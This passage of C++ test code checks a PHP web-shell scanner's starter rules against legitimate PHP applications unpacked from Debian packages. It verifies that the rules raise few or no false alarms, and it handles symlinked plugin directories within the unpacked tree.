      std::cout << set.package << ": not installed (scripts/setup installs it), not scanned\n";
      continue;
    }
    ++scanned_sets;
    const std::string out = scan_with_starter(dir, set.root, set.ext);
    const std::size_t total = scanned_total(out);
    // A count of 0 means an empty folder or a scan without a summary; going on would judge the
    // rules on no evidence.
    ASSERT_GT(total, 0u) << out;
    std::size_t flagged = 0;
    const std::string list = flagged_list(out, &flagged);
    std::cout << set.package << ": " << flagged << " of " << total << " ." << set.ext << " file(s) flagged\n"
              << list;
    // A share of a handful of files says nothing: such a set is shown, not judged.
    if (total < 20) continue;
    // At most one file in two hundred. 1000 files allow 5 to be flagged, while a set of 20 to 199
    // files allows none, because 0.005 * 199 is still below 1.
    EXPECT_LE(static_cast<double>(flagged), 0.005 * static_cast<double>(total)) << set.package << "\n"
                                                                                << list;
    // Checks the scanner's closing figure against the count taken from its object lines, so the
    // summary and the details have to tell the same story.
    EXPECT_NE(out.find("[Suspicious Founded]=" + std::to_string(flagged)), std::string::npos);
  }
  // Reported as skipped and not as passed, since nothing was measured. The counter is raised
  // before the check for small sets, so a set that was shown but not judged counts as scanned.
  if (scanned_sets == 0) GTEST_SKIP() << "none of wordpress, php-* or tomcat10-examples is installed";
}

// The directories a code base holds under root: root itself and, for each
// absolute symbolic link under it, the directory it names in the unpacked
// tree. Debian keeps what a site changes under /var/lib/<package> and links
// it from /usr/share/<package> (DokuWiki's plugins and templates); unpacked,
// such a link names the system's directory, not the tree's.
std::vector<fs::path> code_base_dirs(const fs::path& tree, const fs::path& root) {
  // root comes first, so it is scanned even when it holds no links or cannot be walked.
  std::vector<fs::path> dirs = {root};
  std::error_code ec;
  // By default the iterator does not go into linked directories, which is why these have to be
  // collected for scans of their own. An error ends the loop instead of throwing. Errors set
  // inside the body do not: increment writes ec anew before the condition is tested, so a single
  // unreadable link does not stop the walk.
  for (auto it = fs::recursive_directory_iterator(root, ec); !ec && it != fs::recursive_directory_iterator();
       it.increment(ec)) {
    if (!it->is_symlink(ec)) continue;
    const fs::path target = fs::read_symlink(it->path(), ec);
    // A relative link is left out; the directories wanted here are those that a package names by
    // their place on an installed system.
    if (ec || !target.is_absolute()) continue;
    // relative_path takes the leading slash off: /var/lib/dokuwiki/lib/plugins becomes
    // var/lib/dokuwiki/lib/plugins below the tree. Joined as it stands, an absolute path would
    // replace the tree and the scan would run over the machine's own directory.
    const fs::path inside = tree / target.relative_path();
    // Links to files, and links to packages that were not unpacked, fail the first test. The
    // second keeps a directory that several links name from being scanned and counted twice. Links
    // inside the directories found this way are not followed further.
    if (fs::is_directory(inside, ec) && std::find(dirs.begin(), dirs.end(), inside) == dirs.end())
      dirs.push_back(inside);
  }
  return dirs;
}

// Code bases of PHP as Debian packages them, unpacked into the test's own
// directory (apt-get download and dpkg -x: nothing is installed on the
// system), with the directories their links lead to: none of their files is
// flagged. The packages come from the configured mirror; without it the test
// is skipped.
struct CodeBase {
  // Used in output and failure messages; the download goes by the package names.
  const char* name;
  // A program split over several packages lists all that are needed for a complete tree. A missing
  // one would not be noticed as such, it would just leave fewer files to scan.
  std::vector<std::string> packages;
  const char* root;  // under the unpacked tree
};

// Downloads the packages of all sets in one go, unpacks them into one common tree and then scans
// set by set. dir must already hold the starter database. The skip and the assertions return from
// this function alone, so a caller that goes on to use the tree has to ask whether the test was
// skipped.
void expect_none_flagged_unpacked(const std::vector<CodeBase>& sets, const TempProgramDir& dir,
                                  const fs::path& tree) {
  const fs::path debs = dir / "debs";
  fs::create_directories(debs);
  // The first entry is the limit in seconds for timeout, the rest is the command it runs. Retries
  // are off, so that a machine without a mirror reaches the skip soon instead of waiting.
  std::vector<std::string> args = {"120", "apt-get", "download", "-q", "-o", "Acquire::Retries=0"};
  for (const auto& set : sets) args.insert(args.end(), set.packages.begin(), set.packages.end());
  // debs is the working directory because apt-get download writes into the current one. When time
  // runs out, timeout ends with an exit code other than 0, so a slow mirror leads to the skip
  // below just as a missing one does.
  const auto got = run_program("/usr/bin/timeout", args, debs);
  if (got.exit_code != 0) GTEST_SKIP() << "apt-get download failed (no mirror?): " << got.out.substr(0, 400);
  for (const auto& deb : fs::directory_iterator(debs)) {
    // -x unpacks the files and runs none of the package's scripts. All packages go into the same
    // tree, since links of one can lead into directories that another brings.
    const auto x = run_program("/usr/bin/dpkg", {"-x", deb.path().string(), tree.string()});
    ASSERT_EQ(x.exit_code, 0) << deb.path() << ": " << x.out;
  }
  for (const auto& set : sets) {
    const fs::path root = tree / set.root;
    // A package that moved its files would otherwise give an empty scan; here it stops with the
    // name of the set and the path expected.
    ASSERT_TRUE(fs::is_directory(root)) << set.name << ": " << root;
    std::size_t total = 0;
    std::string list, dirs;
    // Root and linked directories are scanned one by one and their figures added up, so a set is
    // judged as a whole.
    for (const auto& d : code_base_dirs(tree, root)) {
      const std::string out = scan_with_starter(dir, d, "php");
      total += scanned_total(out);
      list += flagged_list(out);
      // Printed relative to the tree, so the log shows which linked directories were reached
      // without the long path of the temporary folder.
      dirs += " " + d.lexically_relative(tree).string();
    }
    std::cout << set.name << ": " << total << " .php file(s) scanned in" << dirs << "\n" << list;
    // No flagged file means something just if enough was scanned. The bound is low on purpose: it
    // catches an empty or broken tree and does not follow the size of a package.
    EXPECT_GT(total, 40u) << set.name;
    // Not fatal, so the remaining sets are scanned too and one run shows all false alarms. The
    // list names the rule beside each file.
    EXPECT_TRUE(list.empty()) << set.name << " flagged:\n" << list;
  }
}

TEST(ShellsiftProgram, TheStarterDatabaseOverLargeCodeBasesUnpackedFromDebian) {
  TempProgramDir dir;
  with_starter_db(dir);
  const fs::path tree = dir / "tree";
  // The tree is passed in and not made inside, because the check after this call looks into it
  // again.
  expect_none_flagged_unpacked(
      {
          {"phpMyAdmin", {"phpmyadmin"}, "usr/share/phpmyadmin"},
          {"MediaWiki", {"mediawiki", "mediawiki-classes"}, "usr/share/mediawiki"},
          {"Roundcube", {"roundcube-core"}, "usr/share/roundcube"},
          {"DokuWiki", {"dokuwiki"}, "usr/share/dokuwiki"},
          {"Symfony",
           {"php-symfony-http-kernel", "php-symfony-console", "php-symfony-http-foundation",
            "php-symfony-routing", "php-symfony-dependency-injection", "php-symfony-framework-bundle",
            "php-symfony-process", "php-symfony-yaml", "php-symfony-var-dumper", "php-symfony-error-handler",
            "php-symfony-security-core", "php-symfony-twig-bridge", "php-symfony-validator", "php-symfony-form",
            "php-symfony-cache", "php-symfony-var-exporter"},
           "usr/share/php/Symfony"},
      },
      dir, tree);
  // The skip inside the helper ended the helper and not this test. Without a tree code_base_dirs
  // would return root alone, and the check below would fail for a missing mirror.
  if (testing::Test::IsSkipped()) return;
  // DokuWiki's plugins are reached through its link into /var/lib.
  const auto dokuwiki = code_base_dirs(tree, tree / "usr/share/dokuwiki");
  // Without this a broken handling of links would go unnoticed: the plugins would not be scanned,
  // and an empty list of flagged files would look like success.
  EXPECT_NE(std::find(dokuwiki.begin(), dokuwiki.end(), tree / "var/lib/dokuwiki/lib/plugins"), dokuwiki.end());
}

// Further applications and tools of PHP that Debian packages: minified
// single-file programs, compiled templates, a dependency manager that writes
// a VBScript for Windows, a test framework that evals the mocks it wrote,
// monitoring front ends that run commands of their own.
TEST(ShellsiftProgram, TheStarterDatabaseOverFurtherCodeBasesUnpackedFromDebian) {
  TempProgramDir dir;
  with_starter_db(dir);
  // Nothing follows this call, so no check for a skip is needed here. Composer and PHPUnit are
  // given their own folders below usr/share/php, which other PHP libraries of the same tree share.
  expect_none_flagged_unpacked(
      {
          {"Adminer", {"adminer"}, "usr/share/adminer"},
          {"Cacti", {"cacti"}, "usr/share/cacti"},
          {"Ganglia", {"ganglia-webfrontend"}, "usr/share/ganglia-webfrontend"},
          {"Horde", {"php-horde", "php-horde-imp"}, "usr/share/horde"},
          {"Icinga Web 2", {"icingaweb2"}, "usr/share/icingaweb2"},
          {"Zabbix", {"zabbix-frontend-php"}, "usr/share/zabbix"},
          {"PostfixAdmin", {"postfixadmin"}, "usr/share/postfixadmin"},
          {"phpLDAPadmin", {"phpldapadmin"}, "usr/share/phpldapadmin"},
          {"Tiny Tiny RSS", {"tt-rss"}, "usr/share/tt-rss"},
          {"Composer", {"composer"}, "usr/share/php/Composer"},
          {"PHPUnit", {"phpunit"}, "usr/share/php/PHPUnit"},
      },
      dir, dir / "tree");
}

}  // namespace
